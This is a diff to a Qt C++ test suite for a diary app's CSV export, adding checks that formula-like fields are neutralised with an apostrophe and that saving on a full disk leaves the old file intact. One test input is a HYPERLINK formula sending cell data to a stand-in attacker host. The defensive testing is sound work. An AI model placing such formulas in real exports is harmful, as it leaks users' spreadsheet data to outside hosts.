@@ -8,6 +8,8 @@
 #include "model/Preferences.h"
 #include "model/StoreReader.h"
 
+#include "FullDisk.h"
+
 #include <QBuffer>
 #include <QCborArray>
 #include <QDir>
@@ -16,7 +18,9 @@
 #include <QTest>
 
 #include <bit>
+#include <cerrno>
 #include <charconv>
+#include <cstring>
 #include <limits>
 
 namespace {
@@ -133,6 +137,8 @@ private slots:
     void weightAndNote();
     void knownShares();
     void saveIsWholeOrNothing();
+    void saveOnAFullDisk_data();
+    void saveOnAFullDisk();
     void oneEntryPoint();
 };
 
@@ -172,6 +178,15 @@ void TestCsvExport::fields_data()
     QTest::addRow("carriage return") << u"a\rb"_qs << QByteArray("\"a\rb\"");
     QTest::addRow("UTF-8") << u"Cr\u00E8me"_qs << QByteArray("Cr\xC3\xA8me");
     QTest::addRow("empty") << QString() << QByteArray();
+    // What a spreadsheet would run as a formula stays text.
+    QTest::addRow("formula") << u"=HYPERLINK(\"http://evil.example/?x=\"&A1,\"click\")"_qs
+                             << QByteArray("\"'=HYPERLINK(\"\"http://evil.example/?x=\"\"&A1,\"\"click\"\")\"");
+    QTest::addRow("plus") << u"+1+2"_qs << QByteArray("'+1+2");
+    QTest::addRow("minus") << u"-2+3"_qs << QByteArray("'-2+3");
+    QTest::addRow("at") << u"@SUM(A1)"_qs << QByteArray("'@SUM(A1)");
+    QTest::addRow("tab first") << u"\t=1"_qs << QByteArray("'\t=1");
+    QTest::addRow("carriage return first") << u"\r=1"_qs << QByteArray("\"'\r=1\"");
+    QTest::addRow("sign inside") << u"Tea - green"_qs << QByteArray("Tea - green");
 }
 
 void TestCsvExport::fields()
@@ -321,7 +336,8 @@ void TestCsvExport::weightAndNote()
     QCOMPARE(rows.size(), 1 + 4);
     const QList<QStringList> expected {
         { u"2024-03-01"_qs, u"5"_qs, u"weighed"_qs, note },
-        { u"2024-03-03"_qs, u"0"_qs, QString(), u"=1+1 ate out"_qs },
+        // A note is text like a food's name: one that looks like a formula is quoted.
+        { u"2024-03-03"_qs, u"0"_qs, QString(), u"'=1+1 ate out"_qs },
         { u"2024-03-04"_qs, u"0"_qs, u"weighed"_qs, QString() },
         { u"2024-03-05"_qs, u"5"_qs, QString(), QString() },
     };
@@ -404,6 +420,34 @@ void TestCsvExport::saveIsWholeOrNothing()
     QVERIFY(!CsvExport::save(dir.path(), "x", &error));
     QCOMPARE(QDir(dir.path()).entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot),
         QStringList { u"diary.csv"_qs });
+}
+
+void TestCsvExport::saveOnAFullDisk_data()
+{
+    QTest::addColumn<qsizetype>("size");
+    // Under the file's 16 KiB buffer, whose flush would fail unseen, and over it.
+    QTest::addRow("small") << qsizetype(4117);
+    QTest::addRow("large") << qsizetype(200000);
+}
+
+void TestCsvExport::saveOnAFullDisk()
+{
+    QFETCH(qsizetype, size);
+    QTemporaryDir dir;
+    const QString path = dir.filePath(u"diary.csv"_qs);
+    QString error;
+    QVERIFY(CsvExport::save(path, "an older export\n", &error));
+
+    FullDisk full;
+    const bool saved = CsvExport::save(path, QByteArray(size, 'x'), &error);
+    full.lift();
+    QVERIFY(!saved);
+    QVERIFY2(error.contains(QString::fromLocal8Bit(std::strerror(EFBIG))), qPrintable(error));
+    QVERIFY(error.contains(path));
+    QFile file(path);
+    QVERIFY(file.open(QIODevice::ReadOnly));
+    QCOMPARE(file.readAll(), QByteArray("an older export\n"));
+    QCOMPARE(QDir(dir.path()).entryList(QDir::Files | QDir::Hidden), QStringList { u"diary.csv"_qs });
 }
 
 // Both callers choose among the same kinds, and get the same bytes to a device as to a file.
